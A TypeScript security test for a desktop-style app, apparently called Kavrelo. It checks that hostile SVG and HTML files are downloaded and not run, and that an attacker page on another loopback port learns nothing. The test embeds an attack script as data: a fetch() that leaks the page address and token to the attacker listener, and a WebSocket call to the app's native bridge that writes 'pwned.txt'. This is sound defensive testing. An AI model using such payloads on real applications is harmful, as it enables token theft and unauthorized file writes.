// What another program's page on this machine, or a hostile file the user picked, can reach: nothing.
// The attacker is a real page served from another loopback port, in the same browser that has
// opened Kavrelo; it reports whatever it learns back to its own server.
import fs from 'node:fs';
import http from 'node:http';
import path from 'node:path';
import type { AddressInfo } from 'node:net';
import { PNG } from 'pngjs';
import { test, expect } from './host.ts';

interface Attacker {
  origin: string;
  /** Requests the attacker's server received, with the headers the browser sent along. */
  received: Array<{ url: string; cookie: string }>;
  close(): Promise<void>;
}

/** A server on another loopback port: `/` is the attacking page, every other request is logged. */
async function startAttacker(pageHtml = ''): Promise<Attacker> {
  const received: Attacker['received'] = [];
  const server = http.createServer((req, res) => {
    if (req.url === '/') return void res.writeHead(200, { 'Content-Type': 'text/html' }).end(pageHtml);
    received.push({ url: req.url ?? '', cookie: req.headers.cookie ?? '' });
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' }).end();
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {
    origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
    received,
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}

test('a hostile picture or page the user picked is offered as a download and never runs', async ({ page, context, launchHost }) => {
  const host = await launchHost('app');
  const listener = await startAttacker();
  await host.open(page);
  // Were it to run, the script would hand the page's address (and its token) to the listener and
  // write through the bridge.
  const script = `fetch('${listener.origin}/leak' + encodeURIComponent(location.href), { mode: 'no-cors' });
    const ws = new WebSocket('ws://' + location.host + '/__bridge' + location.search);
    ws.onopen = () => ws.send(JSON.stringify({ id: 1, plugin: 'Filesystem', method: 'writeFile', args: { path: 'pwned.txt', data: 'eA==', directory: 'DOCUMENTS' } }));`;
  const hostile: Record<string, string> = {
    'poster.svg': `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${script}</script></svg>`,
    'card.html': `<!doctype html><script>${script}</script>`,
  };
  const cache = host.context.data.folder('Cache');
  for (const [name, body] of Object.entries(hostile)) {
    fs.writeFileSync(path.join(cache, name), body);
    const address = await page.evaluate((p) => window.nativeBridge!.convertFileSrc('file://' + p), path.join(cache, name));
    const tab = await context.newPage();
    const download = tab.waitForEvent('download');
    await tab.goto(new URL(address, host.url).href).catch(() => undefined); // a download ends the navigation
    expect((await download).suggestedFilename()).toBe(name);
    await tab.close();
  }
  // Pictures the app makes still show.
  fs.writeFileSync(path.join(cache, 'photo.png'), PNG.sync.write(new PNG({ width: 4, height: 3 })));
  const shown = await page.evaluate(async (p) => {
    const img = new Image();
    img.src = window.nativeBridge!.convertFileSrc('file://' + p);
    await img.decode();
    return [img.naturalWidth, img.naturalHeight];
  }, path.join(cache, 'photo.png'));
  expect(shown).toEqual([4, 3]);
  expect(listener.received).toEqual([]);
  expect(fs.existsSync(path.join(host.dataDir, 'Documents', 'pwned.txt'))).toBe(false);
  await listener.close();
});
